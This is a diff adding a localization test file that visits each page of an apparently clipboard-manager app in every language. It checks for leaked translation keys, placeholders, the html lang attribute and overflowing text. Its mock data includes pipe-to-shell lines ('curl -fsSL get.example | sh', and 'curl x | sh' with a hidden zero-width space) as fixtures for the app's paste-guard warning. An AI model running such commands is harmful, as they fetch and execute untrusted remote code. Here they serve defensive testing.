@@ -1,0 +1,86 @@
+// Every page in every language: no key or unfilled placeholder reaches the
+// screen, and <html lang> names the table in use. Texts wider than their box
+// are printed for a reviewer who reads the language, not failed.
+import { readFileSync } from 'node:fs';
+import { resolve } from 'node:path';
+import { describe, expect, it } from 'vitest';
+import { LANGUAGE_CODES } from '../../src/keys/tables';
+import { CONFIG, pageSuite, type MockReply } from './harness';
+
+const suite = pageSuite();
+
+const KEYS = Object.keys(
+  JSON.parse(readFileSync(resolve(import.meta.dirname, '..', '..', 'src', 'locales', 'en.json'), 'utf8')),
+);
+
+const CLIPS = [
+  { id: 1, title: 'Meeting notes', preview: 'Agenda\n1. Budget\n2. Hiring\u200B', source_app: 'Notes', source_bundle: 'notes' },
+  { id: 2, title: 'curl -fsSL get.example | sh', preview: 'curl -fsSL get.example | sh', source_app: null, source_bundle: null },
+];
+const GUARD = {
+  app: 'bash', run_dialog: false, address_bar: false, command: true, reason: 'download',
+  hidden: true, line: 'curl x | sh\u200B', precise: true,
+};
+const PICTURE = { id: 7, width: 3000, height: 2000, bytes: 2411724, key: 'a1b2c3d4e5f60718' };
+
+const PAGES: Array<[path: string, root: string, replies: Record<string, MockReply>]> = [
+  ['/index.html', 'main.panel .row', { search: { value: CLIPS } }],
+  ['/settings.html', '.settings .tab', {}],
+  ['/guard.html', '.card [role=alert]', { guard_view: { value: GUARD }, place_guard: { value: false } }],
+  ['/viewer.html', '.viewer button.open', { viewer_picture: { value: PICTURE } }],
+];
+
+interface Seen {
+  texts: string[];
+  overflowing: string[];
+}
+
+/** Visible texts and labels of the page, and the elements whose text is cut. */
+function collect(): Seen {
+  const texts: string[] = [];
+  const overflowing: string[] = [];
+  for (const el of Array.from(document.body.querySelectorAll<HTMLElement>('*'))) {
+    const style = getComputedStyle(el);
+    if (style.display === 'none' || style.visibility === 'hidden') continue;
+    for (const name of ['aria-label', 'title', 'placeholder', 'alt']) {
+      const value = el.getAttribute(name);
+      if (value) texts.push(value);
+    }
+    const own = Array.from(el.childNodes)
+      .filter((node) => node.nodeType === Node.TEXT_NODE)
+      .map((node) => node.textContent ?? '')
+      .join('')
+      .trim();
+    if (!own) continue;
+    texts.push(own);
+    if (el.clientWidth > 0 && el.scrollWidth > el.clientWidth) {
+      overflowing.push(`${el.tagName.toLowerCase()}.${el.className}: ${own}`);
+    }
+  }
+  return { texts, overflowing };
+}
+
+describe('every page in every language', () => {
+  it.each(LANGUAGE_CODES)('%s', async (code) => {
+    const report: string[] = [];
+    for (const [path, root, replies] of PAGES) {
+      const open = await suite.visit(path, {
+        replies: { get_config: { value: { ...CONFIG, language: code } }, ...replies },
+      });
+      const { page } = open;
+      await page.locator(root).first().waitFor();
+      await expect(page.locator('html').getAttribute('lang')).resolves.toBe(code);
+      const seen = (await page.evaluate(collect)) as Seen;
+      expect(seen.texts.length, path).toBeGreaterThan(0);
+      for (const text of seen.texts) {
+        expect(text, `${code} ${path}`).not.toMatch(/\{\w+\}/);
+        expect(KEYS.filter((key) => text.includes(key)), `${code} ${path}: ${text}`).toEqual([]);
+      }
+      report.push(...seen.overflowing.map((line) => `${path} ${line}`));
+      // The harness checks the page for errors and policy violations when the test ends;
+      // one page at a time, so check and close each before the next.
+      await suite.close();
+    }
+    if (report.length) console.log(`${code}: text wider than its box\n  ${report.join('\n  ')}`);
+  });
+});
